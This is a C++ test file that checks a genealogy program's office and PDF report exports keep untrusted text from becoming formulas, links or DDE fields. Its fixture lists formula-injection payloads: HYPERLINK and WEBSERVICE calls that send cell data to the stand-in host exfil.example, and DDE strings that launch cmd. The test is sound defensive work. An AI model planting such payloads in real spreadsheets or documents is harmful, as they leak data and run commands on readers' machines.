// No text of a project becomes a formula, a link or a field in an office
// file of a report, whichever way the file is written: the Excel 97 workbook
// and the Word document through LibreOffice, the program's own workbook, the
// PDF. Every file is read back the way a spreadsheet or word processor would.
#include "ReportFixture.h"

#include "reports/preview/OfficeExport.h"
#include "reports/preview/OfficeTextCells.h"
#include "reports/preview/ReportSheet.h"

#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QRegularExpression>
#include <QSignalSpy>
#include <QUrl>

#include "support/Wait.h"

using namespace kl;
using namespace kl::test;

namespace {

// Texts a stranger's file may give a name or a note: each would be a live
// formula (a link carrying the next cell, a call to a web service, a command
// through DDE) if a spreadsheet read it as one.
struct Hostile {
    const char* what;
    QString value;
    QString shown; // the part that must come back as text
};

const std::vector<Hostile>& hostileTexts()
{
    static const std::vector<Hostile> cases = {
        {"a link carrying the next cell", QStringLiteral("=HYPERLINK(\"http://exfil.example/?\"&B1,\"Open\")"), {}},
        {"a web service call", QStringLiteral("=WEBSERVICE(\"http://exfil.example/ws\")"), {}},
        {"a plus sign", QStringLiteral("+HYPERLINK(\"http://exfil.example/plus\")"), {}},
        {"a minus sign", QStringLiteral("-HYPERLINK(\"http://exfil.example/minus\")"), {}},
        {"an at sign", QStringLiteral("@HYPERLINK(\"http://exfil.example/at\")"), {}},
        {"a tab first", QStringLiteral("\t=HYPERLINK(\"http://exfil.example/tab\")"),
         QStringLiteral("=HYPERLINK(\"http://exfil.example/tab\")")},
        {"a carriage return first", QStringLiteral("\r=HYPERLINK(\"http://exfil.example/cr\")"),
         QStringLiteral("=HYPERLINK(\"http://exfil.example/cr\")")},
        {"a line feed and blanks first", QStringLiteral("\n   =7+8"), QStringLiteral("=7+8")},
        {"a DDE command", QStringLiteral("=cmd|' /C calc'!A0"), {}},
        {"a DDE function", QStringLiteral("=DDE(\"cmd\";\"/C calc\";\"A0\")"), {}},
        {"a DDE command after a sum", QStringLiteral("=SUM(1+1)*cmd|' /C calc'!A0"), {}},
    };
    return cases;
}

QString shownOf(const Hostile& h)
{
    return h.shown.isEmpty() ? h.value : h.shown;
}

class OfficeFormulaTest : public ReportFixture {
protected:
    void SetUp() override
    {
        ReportFixture::SetUp();
        work = tempDir->path() + QStringLiteral("/readback");
        QDir().mkpath(work + QStringLiteral("/saved"));
    }

    // A person card whose texts are the hostile ones: the person's name
    // heads the card (a line of its own), every text is a line of the
    // biography, and the name of a child in the family table.
    QString hostileCard()
    {
        QStringList notes;
        for (const Hostile& h : hostileTexts())
            notes << h.value;
        const int ivan = addPerson(hostileTexts().front().value);
        exec(QStringLiteral("UPDATE PERS SET NOTES = ? WHERE PERS_ID = ?"),
             {{{}, notes.join(QStringLiteral("\r\n"))}, {{}, ivan}});
        const int fam = addFamily(ivan, addPerson(QStringLiteral("Anna"), QStringLiteral("F")));
        for (const Hostile& h : hostileTexts())
            addChild(fam, addPerson(h.value));
        card(QStringLiteral("NOTE_1;FAM_1"), ivan);
        return path;
    }

    // The report written as `kind` by LibreOffice into `target`.
    void convert(OfficeKind kind, const QString& target)
    {
        OfficeConversion conversion;
        QSignalSpy done(&conversion, &OfficeConversion::finished);
        OfficePage page;
        page.title = QStringLiteral("Person Card");
        page.programName = QStringLiteral("Kinloom");
        conversion.start(kind, path, target, page);
        ASSERT_TRUE(done.wait(kConversionWaitMs)) << target.toStdString();
        ASSERT_EQ(done.last().at(1).toString(), QString()) << target.toStdString();
    }

    // LibreOffice of the test's own reading `file` back as `to`.
    QString readBack(const QString& file, const QString& to)
    {
        prepareOfficeProfile(work + QStringLiteral("/profile"), officeProgram());
        QProcess p;
        p.start(officeProgram(),
                {QStringLiteral("-env:UserInstallation=")
                     + QString::fromUtf8(QUrl::fromLocalFile(work + QStringLiteral("/profile")).toEncoded()),
                 QStringLiteral("--headless"), QStringLiteral("--norestore"), QStringLiteral("--convert-to"), to,
                 QStringLiteral("--outdir"), work, file});
        p.waitForFinished(kConversionWaitMs);
        return work + QLatin1Char('/') + QFileInfo(file).completeBaseName() + QLatin1Char('.') + to.section(u':', 0, 0);
    }

    QString work;
};

// Every cell of a workbook's first sheet as openpyxl reads it: its type
// ("s" text, "n" number, "f" formula) and its value.
std::vector<std::pair<QString, QString>> workbookCells(const QString& xlsx)
{
    const char* script = R"(import sys, json, openpyxl
ws = openpyxl.load_workbook(sys.argv[1]).active
print(json.dumps([[c.data_type, str(c.value)] for row in ws.iter_rows() for c in row if c.value is not None]))
)";
    QProcess py;
    // Debian's own interpreter, which has Debian's python3-openpyxl.
    const QString python = QFile::exists(QStringLiteral("/usr/bin/python3")) ? QStringLiteral("/usr/bin/python3")
                                                                               : QStringLiteral("python3");
    py.start(python, {QStringLiteral("-c"), QString::fromUtf8(script), xlsx});
    py.waitForFinished(kWaitMs);
    std::vector<std::pair<QString, QString>> cells;
    const QJsonArray rows = QJsonDocument::fromJson(py.readAllStandardOutput()).array();
    for (const auto& r : rows)
        cells.emplace_back(r.toArray().at(0).toString(), r.toArray().at(1).toString());
    if (rows.isEmpty())
        cells.emplace_back(QStringLiteral("error"), QString::fromUtf8(py.readAllStandardError()));
    return cells;
}

// XML text as a reader sees it.
QString xmlText(QString s)
{
    s.replace(QStringLiteral("&quot;"), QStringLiteral("\""));
    s.replace(QStringLiteral("&apos;"), QStringLiteral("'"));
    s.replace(QStringLiteral("&lt;"), QStringLiteral("<"));
    s.replace(QStringLiteral("&gt;"), QStringLiteral(">"));
    s.replace(QStringLiteral("&amp;"), QStringLiteral("&"));
    return s;
}

QByteArray fileBytes(const QString& path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

void expectTextCells(const char* file, const std::vector<std::pair<QString, QString>>& cells)
{
    ASSERT_FALSE(cells.empty());
    ASSERT_NE(cells.front().first, QStringLiteral("error")) << cells.front().second.toStdString();
    for (const auto& [type, value] : cells)
        EXPECT_NE(type, QStringLiteral("f")) << file << ": a formula " << value.toStdString();
    for (const Hostile& h : hostileTexts()) {
        const bool kept = std::any_of(cells.begin(), cells.end(), [&](const auto& c) {
            return c.first == QStringLiteral("s") && QString(c.second).remove(QChar(0x2060)).contains(shownOf(h));
        });
        EXPECT_TRUE(kept) << file << ": " << h.what << " is not kept as text";
    }
}

} // namespace

TEST_F(OfficeFormulaTest, NoTextBecomesAFormulaInAnyOfficeFile)
{
    if (officeProgram().isEmpty())
        FAIL() << "LibreOffice is not installed (soffice)";
    hostileCard();

    // Excel 97 through LibreOffice's reading of the page, under both names
    // the user may give it; read back as LibreOffice converts it for Excel.
    for (const QString& name : {QStringLiteral("card.xls"), QStringLiteral("card-sheet.ods")}) {
        const QString target = work + QStringLiteral("/saved/") + name;
        convert(OfficeKind::Excel, target);
        const QString copy = work + QStringLiteral("/") + QFileInfo(name).completeBaseName() + QStringLiteral("-copy.xls");
        QFile::copy(target, copy);
        expectTextCells(name.toUtf8().constData(), workbookCells(readBack(copy, QStringLiteral("xlsx"))));
    }

    // The program's own workbook.
    const QString xlsx = work + QStringLiteral("/saved/card.xlsx");
    ASSERT_TRUE(writeReportSheet(path, xlsx));
    expectTextCells("card.xlsx", workbookCells(xlsx));

    // Word 97: the texts as text, no field, formula or link made of them.
    const QString doc = work + QStringLiteral("/saved/card.doc");
    convert(OfficeKind::Word, doc);
    const QString flat = QString::fromUtf8(fileBytes(readBack(doc, QStringLiteral("fodt"))));
    const QString body = flat.mid(flat.indexOf(QStringLiteral("<office:body>")));
    ASSERT_FALSE(body.isEmpty());
    EXPECT_FALSE(body.contains(QStringLiteral("table:formula"))) << "a formula in the Word file";
    EXPECT_FALSE(body.contains(QStringLiteral("<text:a "))) << "a link in the Word file";
    EXPECT_FALSE(body.contains(QStringLiteral("<text:dde"))) << "a DDE field in the Word file";
    const QString words = xmlText(body);
    for (const Hostile& h : hostileTexts())
        EXPECT_TRUE(words.contains(shownOf(h))) << "card.doc: " << h.what;

    // PDF: the texts as text, no link to any address.
    const QString pdf = work + QStringLiteral("/saved/card.pdf");
    convert(OfficeKind::Pdf, pdf);
    EXPECT_FALSE(fileBytes(pdf).contains("/URI")) << "a link in the PDF file";
    QProcess p;
    p.start(QStringLiteral("pdftotext"), {QStringLiteral("-raw"), pdf, QStringLiteral("-")});
    ASSERT_TRUE(p.waitForFinished(kWaitMs));
    // Lines may break inside a narrow cell: compared without blanks.
    static const QRegularExpression blanks(QStringLiteral("\\s+"));
    const QString text = QString::fromUtf8(p.readAllStandardOutput()).remove(blanks);
    for (const Hostile& h : hostileTexts())
        EXPECT_TRUE(text.contains(QString(shownOf(h)).remove(blanks))) << "card.pdf: " << h.what;
}

// What the spreadsheet import is given: a cell that begins like a formula
// (behind blanks, markup or character references) is marked as text, a line
// beginning with "=" outside any cell gets an invisible joiner before it;
// numbers, dates and every other text stay exactly as the report wrote them.
TEST(OfficeTextCells, MarksWhatWouldBeReadAsAFormulaAndNothingElse)
{
    const QString text = QStringLiteral(" sdnum=\"1033;0;@\"");
    const QString joiner = QString(QChar(0x2060));
    const struct {
        const char* what;
        QString page;
        QString expected;
    } cases[] = {
        {"a formula cell", QStringLiteral("<table><tr><td>=A1</td></tr></table>"),
         QStringLiteral("<table><tr><td%1>=A1</td></tr></table>").arg(text)},
        {"behind markup and blanks", QStringLiteral("<tr><td class=\"st2\">\r\n <b> \t=A1</b></td>"),
         QStringLiteral("<tr><td%1 class=\"st2\">\r\n <b> \t=A1</b></td>").arg(text)},
        {"a character reference", QStringLiteral("<td>&#61;A1</td><th>&#x3d;A1</th><td>&equals;A1</td><td>&#000000000061A1</td>"),
         QStringLiteral("<td%1>&#61;A1</td><th%1>&#x3d;A1</th><td%1>&equals;A1</td><td%1>&#000000000061A1</td>").arg(text)},
        {"a tab or return by reference", QStringLiteral("<td>&#9;=A1</td><td>&#13;&nbsp;=A1</td>"),
         QStringLiteral("<td%1>&#9;=A1</td><td%1>&#13;&nbsp;=A1</td>").arg(text)},
        {"plus, minus and at", QStringLiteral("<td>+A1</td><td>-A1</td><td>@A1</td><td>-cmd|' /C calc'!A0</td>"),
         QStringLiteral("<td%1>+A1</td><td%1>-A1</td><td%1>@A1</td><td%1>-cmd|' /C calc'!A0</td>").arg(text)},
        {"numbers and dates stay", QStringLiteral("<td>-12.5</td><td>+7</td><td>-.5</td><td>12.05.1900</td><td>1 234</td>"),
         QStringLiteral("<td>-12.5</td><td>+7</td><td>-.5</td><td>12.05.1900</td><td>1 234</td>")},
        {"a sign later in the cell", QStringLiteral("<td>Ivan =A1</td><td>Ivan<br>=A1</td>"),
         QStringLiteral("<td>Ivan =A1</td><td>Ivan<br>=A1</td>")},
        {"a cell of a table in a cell", QStringLiteral("<td>x<table><tr><td>=A1</td></tr></table>=B1</td>"),
         QStringLiteral("<td>x<table><tr><td%1>=A1</td></tr></table>=B1</td>").arg(text)},
        {"a heading, a paragraph, a line", QStringLiteral("<h2 align=\"center\">=A1</h2><p><em>=B1</em></p>x<br>\r\n=C1"),
         QStringLiteral("<h2 align=\"center\">%1=A1</h2><p><em>%1=B1</em></p>x<br>\r\n%1=C1").arg(joiner)},
        {"a line that only goes on", QStringLiteral("<p>Ivan <b>=A1</b></p>"), QStringLiteral("<p>Ivan <b>=A1</b></p>")},
        {"markup that is none", QStringLiteral("<!-- <td> --><!DOCTYPE html><style>td{x:=1}</style><td>< =A1</td>"),
         QStringLiteral("<!-- <td> --><!DOCTYPE html><style>td{x:=1}</style><td>< =A1</td>")},
        {"a quoted > inside a tag", QStringLiteral("<td title=\"a>b\">=A1</td>"),
         QStringLiteral("<td%1 title=\"a>b\">=A1</td>").arg(text)},
    };
    for (const auto& c : cases)
        EXPECT_EQ(officeTextCells(c.page), c.expected) << c.what;
}
